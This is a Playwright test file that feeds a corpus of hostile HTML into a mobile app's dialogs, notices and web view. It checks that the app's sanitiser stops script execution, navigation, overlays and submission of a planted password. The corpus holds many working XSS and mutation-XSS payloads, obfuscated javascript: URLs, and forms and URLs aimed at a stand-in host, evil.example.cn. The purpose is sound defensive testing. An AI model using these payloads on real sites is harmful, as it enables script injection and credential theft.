import { expect, test, type Page } from './fixtures';
import { demoRequests, openModule, resetDemo } from './support';
import { tap, tapFrameAt, tapHeldWhereDrawn } from './finger';

// Hostile server HTML in every place that shows it: nothing in it runs, no tap on anything in
// it takes the app to another address, nothing submits the planted password, and nothing is
// painted outside the box it is shown in.

/** What a fragment's script would do if it ran. */
const RAN = 'window.__hostile=1';
/** The password a planted form would send. */
const PLANTED = 'Zw#planted#2026';
const EVIL = 'https://evil.example.cn';

const LINK_TARGETS = [
  '/',
  '/train/other',
  '?leave=1',
  '#top',
  '//evil.example.cn/x',
  `${EVIL}/steal`,
  'http://evil.example.cn/plain',
  `javascript:${RAN}`,
  ` JaVaScRiPt:${RAN}`,
  `java&#x09;script:${RAN}`,
  `&#106;avascript:${RAN}`,
  `data:text/html,<script>parent.__hostile=1</script>`,
  'vbscript:msgbox(1)',
  'blob:https://evil.example.cn/1',
  'file:///etc/passwd',
  'mailto:a@evil.example.cn',
  'tel:10086',
  'appjump:Home',
  'js://share',
];

const CORPUS: string[] = [
  // Links of every kind, as <a>, as image-map areas and as SVG links.
  ...LINK_TARGETS.map((href) => `<a href="${href}">链接 ${href}</a>`),
  ...LINK_TARGETS.map((href) => `<img src="/demo-assets/upgrade.svg" usemap="#m" width="200" height="100"><map name="m"><area shape="rect" coords="0,0,200,100" href="${href}"></map>`),
  ...LINK_TARGETS.slice(0, 12).map((href) => `<svg width="200" height="40"><a xlink:href="${href}"><text x="0" y="20">SVG链接</text></a></svg>`),
  ...LINK_TARGETS.slice(0, 8).map((href) => `<svg width="200" height="40"><a href="${href}"><rect width="200" height="40"/></a></svg>`),
  `<a href="${EVIL}" target="_top">顶层</a>`,
  `<a href="${EVIL}" target="_blank" rel="opener">新窗口</a>`,
  `<a href="/x" ping="${EVIL}/ping">ping</a>`,
  `<a href="${EVIL}" download>下载</a>`,
  `<a><span><b>嵌套</b></span></a><a href="${EVIL}/n"><span><i><b>深层嵌套</b></i></span></a>`,
  // Forms that post a password elsewhere, or submit in other ways.
  `<form action="${EVIL}/p" method="post">请输入密码验证<input type="password" name="pwd" value="${PLANTED}"><button>验证</button></form>`,
  `<form action="/login/login.gson" method="post"><input name="password" value="${PLANTED}"><input type="submit" value="提交"></form>`,
  `<form><input type="image" src="/demo-assets/upgrade.svg" formaction="${EVIL}/i"></form>`,
  `<form id="f" action="${EVIL}"></form><button form="f">外部表单</button>`,
  `<button formaction="${EVIL}/b" formmethod="post">领取</button>`,
  `<input type="submit" formaction="${EVIL}/s" value="提交">`,
  `<isindex action="${EVIL}" type="image">`,
  `<form action="javascript:${RAN}"><button>运行</button></form>`,
  `<textarea name="pwd">${PLANTED}</textarea><select><option>选项</option></select>`,
  `<label for="x">标签</label><input id="x" autofocus onfocus="${RAN}">`,
  // The page's base, refresh, embeds and style sheets.
  `<base href="${EVIL}/">相对链接<a href="page">页面</a>`,
  `<base target="_top"><a href="${EVIL}">基准目标</a>`,
  `<meta http-equiv="refresh" content="0;url=${EVIL}">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RAN}">`,
  `<meta http-equiv="set-cookie" content="a=b">`,
  `<iframe src="${EVIL}"></iframe>`,
  `<iframe srcdoc="<script>parent.__hostile=1</script>"></iframe>`,
  `<iframe src="javascript:parent.__hostile=1"></iframe>`,
  `<object data="data:text/html,<script>parent.__hostile=1</script>"></object>`,
  `<object data="${EVIL}/a.swf" type="application/x-shockwave-flash"></object>`,
  `<embed src="data:text/html,<script>parent.__hostile=1</script>">`,
  `<embed src="${EVIL}/e.svg" type="image/svg+xml">`,
  `<frameset><frame src="${EVIL}"></frameset>`,
  `<link rel="stylesheet" href="${EVIL}/a.css"><link rel="import" href="${EVIL}/i.html">`,
  `<style>body{display:none}*{pointer-events:none}</style>样式`,
  `<style>@import url(${EVIL}/x.css);</style>`,
  `<template><script>${RAN}</script></template>`,
  `<portal src="${EVIL}"></portal>`,
  `<dialog open>对话框</dialog>`,
  // Scripts and handlers.
  `<script>${RAN}</script>脚本`,
  `<script src="${EVIL}/x.js"></script>`,
  `<img src="x" onerror="${RAN}">`,
  `<img src=x onerror=alert(1)>`,
  `<img src="/demo-assets/upgrade.svg" onload="${RAN}">`,
  `<svg onload="${RAN}"></svg>`,
  `<svg><script>${RAN}</script></svg>`,
  `<svg><animate onbegin="${RAN}" attributeName="x" dur="1s"></animate></svg>`,
  `<svg><a><animate attributeName="href" values="javascript:${RAN}"/><text x="20" y="20">动画链接</text></a></svg>`,
  `<svg><set attributeName="onmouseover" to="alert(1)"/></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${RAN}'/></svg>#x"/></svg>`,
  `<svg><foreignObject><iframe srcdoc="<script>parent.__hostile=1</script>"></iframe></foreignObject></svg>`,
  `<details open ontoggle="${RAN}"><summary>详情</summary>内容</details>`,
  `<body onload="${RAN}">`,
  `<video><source onerror="${RAN}"></video>`,
  `<audio src="x" onerror="${RAN}"></audio>`,
  `<marquee onstart="${RAN}">滚动</marquee>`,
  `<div onmouseover="${RAN}" onclick="${RAN}">悬停</div>`,
  `<p onpointerdown="${RAN}" tabindex="0" onfocus="${RAN}">焦点</p>`,
  `<input onfocus="${RAN}" autofocus>`,
  `<select autofocus onfocus="${RAN}"></select>`,
  `<keygen autofocus onfocus="${RAN}">`,
  `<img src="x:x" onerror="eval(atob('d2luZG93Ll9faG9zdGlsZT0x'))">`,
  `<a href="#" onclick="${RAN}">点击</a>`,
  `<div style="width:expression(alert(1))">表达式</div>`,
  // Mutation classics.
  `<math><mtext><table><mglyph><style><img src=x onerror="${RAN}">`,
  `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src=x onerror='${RAN}'>"></style></h1>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${RAN}>">`,
  `<noscript><p title="</noscript><img src=x onerror=${RAN}>">`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RAN}>`,
  `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${RAN} src=1>">`,
  `<svg><style><img src=x onerror=${RAN}></style></svg>`,
  `<xmp><p title="</xmp><img src=x onerror=${RAN}>">`,
  `<noembed><img title="</noembed><img src=x onerror=${RAN}>">`,
  `<noframes><img title="</noframes><img src=x onerror=${RAN}>">`,
  `<iframe><img title="</iframe><img src=x onerror=${RAN}>">`,
  `<textarea><img title="</textarea><img src=x onerror=${RAN}>">`,
  `<title><img title="</title><img src=x onerror=${RAN}>">`,
  `<!--<img src="--><img src=x onerror=${RAN}//">`,
  `<![CDATA[><img src=x onerror=${RAN}>]]>`,
  `<?xml version="1.0"?><img src=x onerror=${RAN}>`,
  `<a href="&#14;javascript:${RAN}">控制字符</a>`,
  `<a href="\u2028javascript:${RAN}">行分隔</a>`,
  // Styles that would lay the text over the app, or fetch something.
  `<div style="position:fixed;inset:0;z-index:99999;background:#fff"><a href="${EVIL}">全屏覆盖</a></div>`,
  `<a href="${EVIL}" style="position:fixed;top:0;left:0;width:100vw;height:100vh;display:block">透明覆盖</a>`,
  `<div style="position:absolute;top:-500px;left:0;width:2000px;height:3000px">绝对定位</div>`,
  `<div style="position:sticky;top:0">吸顶</div>`,
  `<div style="margin-top:-2000px;margin-left:-500px">负边距</div>`,
  `<div style="margin:-9999px">负边距简写</div>`,
  `<div style="transform:translateY(-500px) scale(10)">变换</div>`,
  `<div style="z-index:2147483647;position:relative;top:-900px">层级</div>`,
  `<div style="background:url(${EVIL}/track.png)">背景图</div>`,
  `<div style="background-image:url(javascript:${RAN})">背景脚本</div>`,
  `<div style="list-style-image:url(${EVIL}/l.png);cursor:url(${EVIL}/c.cur),auto">光标</div>`,
  `<div style="behavior:url(${EVIL}/x.htc);-moz-binding:url(${EVIL}/x.xml#x)">绑定</div>`,
  `<div style="width:3000px;height:3000px;font-size:400px">巨大</div>`,
  `<div style="margin-left:calc(0px - 900px)">计算</div>`,
  `<div style="margin-top:var(--x, -900px)">变量</div>`,
  `<div style="po\\73ition:fixed;top:0">转义</div>`,
  `<p style="color:red;font-weight:700;text-align:center;line-height:2;background-color:#ffeecc">正常格式</p>`,
  `<div class="adm-mask" id="root">应用的类名</div>`,
  `<div popover="manual" id="p">弹层</div><button popovertarget="p">打开</button>`,
];

test.beforeEach(async ({ request }) => resetDemo(request));

type Sink = 'commonDialog' | 'updateDialog' | 'notice' | 'webView';

/** Records whatever a fragment manages: a dialog of the browser, a document load, a submitted password. */
function watch(page: Page) {
  const seen = { dialogs: [] as string[], loads: 0, planted: [] as string[], navigations: [] as string[], popups: [] as string[] };
  page.on('dialog', (d) => {
    seen.dialogs.push(d.message());
    void d.dismiss();
  });
  page.on('load', () => (seen.loads += 1));
  page.context().on('page', (p) => seen.popups.push(p.url()));
  page.on('request', (r) => {
    if (r.isNavigationRequest() && r.frame() === page.mainFrame()) seen.navigations.push(r.url());
    if ((r.postData() ?? '').includes(encodeURIComponent(PLANTED)) || (r.postData() ?? '').includes(PLANTED)) seen.planted.push(r.url());
  });
  return seen;
}

/** Taps everything in the box that has an address or could submit, then reports what the box lets out. */
async function tapAndInspect(page: Page, box: ReturnType<Page['locator']>) {
  await expect(box).not.toHaveAttribute('aria-busy', 'true');
  // Images settle first, so an error or load handler would have had its chance.
  await page.waitForFunction(() => Array.from(document.querySelectorAll<HTMLImageElement>('[data-testid="server-html"] img')).every((i) => i.complete));
  // A finger on each one that is drawn, swiped into view first.
  const list = await box.evaluateHandle((root) =>
    Array.from(root.querySelectorAll('*')).filter(
      (el) => el.hasAttribute('href') || el.hasAttributeNS('http://www.w3.org/1999/xlink', 'href') || ['A', 'AREA', 'BUTTON', 'INPUT', 'SUMMARY', 'a'].includes(el.tagName),
    ),
  );
  // Counted as found, drawn or not: what the corpus offers; only the drawn ones take a finger.
  let tapped = 0;
  for (const handle of (await list.getProperties()).values()) {
    const el = handle.asElement();
    if (!el) continue;
    tapped++;
    // An image map's area has no box of its own: the finger goes on its part of the picture.
    const onPicture = await el.evaluate((a) => {
      if (a.tagName !== 'AREA') return null;
      const map = a.closest('map');
      const img = map && document.querySelector(`img[usemap="#${map.getAttribute('name')}"]`);
      if (!img) return null;
      const n: number[] = (a.getAttribute('coords') ?? '').split(',').map(Number).filter((v: number) => !Number.isNaN(v));
      const xs = n.filter((_: number, i: number) => i % 2 === 0);
      const ys = n.filter((_: number, i: number) => i % 2 === 1);
      const r = img.getBoundingClientRect();
      const frame = document.getElementById('frame')!.getBoundingClientRect();
      const mid = (v: number[]) => (v.length ? (Math.min(...v) + Math.max(...v)) / 2 : 0);
      return { x: r.left - frame.left + mid(xs), y: r.top - frame.top + mid(ys) };
    });
    if (onPicture) await tapFrameAt(page, onPicture.x, onPicture.y);
    else await tapHeldWhereDrawn(page, el, 'a link of the server\'s page');
  }
  return box.evaluate(async (root, tapped) => {
    // Two frames: whatever a tap or a handler started has begun.
    await new Promise((resolve) => requestAnimationFrame(() => requestAnimationFrame(resolve)));
    const rect = root.getBoundingClientRect();
    const escaped: string[] = [];
    for (let x = 2; x < innerWidth; x += 24) {
      for (let y = 2; y < innerHeight; y += 24) {
        if (x >= rect.left - 1 && x <= rect.right + 1 && y >= rect.top - 1 && y <= rect.bottom + 1) continue;
        const hit = document.elementFromPoint(x, y);
        if (hit && root.contains(hit) && hit !== root) escaped.push(`${x},${y} ${hit.tagName}`);
      }
    }
    return {
      ran: (window as unknown as { __hostile?: unknown }).__hostile ?? null,
      escaped: escaped.slice(0, 3),
      forbidden: Array.from(document.querySelectorAll('base, meta[http-equiv], [data-testid="server-html"] :is(form, input, button, select, textarea, iframe, object, embed, frame, style, link, script)')).map((e) => e.tagName),
      tapped,
    };
  }, tapped);
}

async function runCorpus(page: Page, sink: Sink): Promise<void> {
  const seen = watch(page);
  await openModule(page);
  const home = page.url();
  const loadsBefore = seen.loads;
  seen.navigations = [];
  let tapped = 0;
  for (const [i, html] of CORPUS.entries()) {
    await page.evaluate(([s, h]) => window.__serverHtmlProbe!.show(s as Sink, h), [sink, html] as const);
    const box = page.getByTestId('server-html').last();
    await expect(box).toBeAttached();
    const found = await tapAndInspect(page, box);
    tapped += found.tapped;
    const label = `fragment ${i}: ${html}`;
    expect(found.ran, label).toBeNull();
    expect(found.escaped, label).toEqual([]);
    expect(found.forbidden, label).toEqual([]);
    expect(page.url(), label).toBe(home);
    expect(seen.loads, label).toBe(loadsBefore);
    expect(seen.dialogs, label).toEqual([]);
    expect(seen.navigations, label).toEqual([]);
    expect(seen.popups, label).toEqual([]);
    await page.evaluate(() => window.__serverHtmlProbe!.closeAll());
    await expect(page.getByTestId('server-html')).toHaveCount(0);
  }
  expect(tapped).toBeGreaterThan(60);
  expect(seen.planted).toEqual([]);
  // The demo service never received the planted password, under any name.
  const received = await demoRequests(page.request);
  expect(received.filter((r) => JSON.stringify([r.form, r.query]).includes(PLANTED))).toEqual([]);
}

for (const sink of ['commonDialog', 'updateDialog', 'notice', 'webView'] as const) {
  test(`hostile server HTML in the ${sink} runs nothing, leads nowhere and stays in its box`, async ({ page }) => {
    test.setTimeout(240_000);
    await runCorpus(page, sink);
  });
}

/** Server HTML that tries most of the above at once, for the configuration's real road. */
const ROAD =
  '<p>安全生产通知</p><a href="/train/other">相对链接</a>' +
  `<img src="/demo-assets/upgrade.svg" usemap="#road" width="120" height="40"><map name="road"><area shape="rect" coords="0,0,120,40" href="${EVIL}/area"></map>` +
  `<form action="${EVIL}/p" method="post">请输入密码验证<input type="password" name="pwd" value="${PLANTED}"><button>验证</button></form>` +
  `<img src=x onerror="${RAN}"><svg width="80" height="20"><a xlink:href="javascript:${RAN}"><text y="15">SVG</text></a></svg>` +
  `<div style="position:fixed;inset:0;background:#fff;color:red">全屏覆盖</div><meta http-equiv="refresh" content="0;url=${EVIL}"><base href="${EVIL}/">`;

test.describe('through the configuration answers', () => {
  // A fresh installation, so that the consent and its agreement link show.
  test.use({ storageState: { cookies: [], origins: [] } });

  test('the agreement, the release notes and the notice show hostile HTML harmlessly', async ({ page, request }) => {
    await request.post('/__demo/server-html', { data: { html: ROAD } });
    const seen = watch(page);
    const sanitiserLoads: string[] = [];
    page.on('request', (r) => {
      // The sanitiser comes as one file, its rules with its library.
      if (/rich_text_sanitizer|purify/i.test(r.url())) sanitiserLoads.push(r.url());
    });
    await page.goto('/');
    await page.waitForFunction(() => window.__modulePresent !== undefined);
    await page.evaluate(() => window.__modulePresent!.channel('saveCurrentPlatformInfo', '1001', false, `${location.origin}/p/jnzj/train/rest`));
    await page.reload();
    const home = page.url();
    seen.navigations = [];
    const loadsBefore = seen.loads;

    const check = async (where: string) => {
      const box = page.getByTestId('server-html').last();
      await expect(box).toContainText('安全生产通知');
      await expect(box).toContainText('请输入密码验证');
      const found = await tapAndInspect(page, box);
      expect(found, where).toMatchObject({ ran: null, escaped: [], forbidden: [] });
      expect(found.tapped, where).toBeGreaterThanOrEqual(3);
      expect(page.url(), where).toBe(home);
      expect({ loads: seen.loads, navigations: seen.navigations, dialogs: seen.dialogs, popups: seen.popups }, where).toEqual({ loads: loadsBefore, navigations: [], dialogs: [], popups: [] });
    };

    // The consent's agreement opens the agreement's HTML in the web-view page above the consent.
    const consent = page.getByRole('dialog', { name: '温馨提示' });
    // The consent shows at once; its links read the configuration once the root page has cached it.
    await expect.poll(() => page.evaluate(async () => (await window.__modulePresent!.readConfig()).title)).not.toBeNull();
    // The start, with the consent's own text, does without the sanitiser; the first server HTML loads it.
    await expect(consent).toContainText('欢迎使用');
    expect(sanitiserLoads).toEqual([]);
    await tap(consent.getByRole('link', { name: '《用户协议》' }));
    await check('agreement');
    expect(sanitiserLoads).toHaveLength(1);
    // The area's followed link went to the link router, which opened a web page of its own; the consent stays open.
    const pages = page.locator('[data-page="WebViewPage"]');
    await expect(pages).toHaveCount(2);
    // Pages a dialog's links opened lie above it; the trainee closes them to answer the dialog.
    const closePages = async () => {
      for (let left = await pages.count(); left > 0; left--) {
        await tap(pages.last().getByRole('button', { name: '返回' }));
        await expect(pages).toHaveCount(left - 1);
      }
    };
    await closePages();
    await tap(consent.getByRole('button', { name: '同意', exact: true }));

    const update = page.getByRole('dialog', { name: '发现新版本' });
    await expect(update).toBeVisible();
    await check('release notes');
    await closePages();
    await tap(update.getByRole('button', { name: '暂不更新' }));

    const notice = page.getByRole('dialog', { name: '公告' });
    await expect(notice).toBeVisible();
    await check('notice');
    await closePages();
    await tap(notice.getByRole('button', { name: '下次再说' }));
    await expect(notice).toBeHidden();
    await expect(page.getByRole('dialog')).toHaveCount(0);

    expect(seen.planted).toEqual([]);
    for (const path of ['/login/get-config-bean.gson', '/mobileConfig/query-mobile-config-new.gson']) {
      expect((await demoRequests(request, path)).some((r) => r.platform === 'jnzj')).toBe(true);
    }
    const received = await demoRequests(request);
    expect(received.filter((r) => JSON.stringify([r.form, r.query]).includes(PLANTED))).toEqual([]);
  });
});
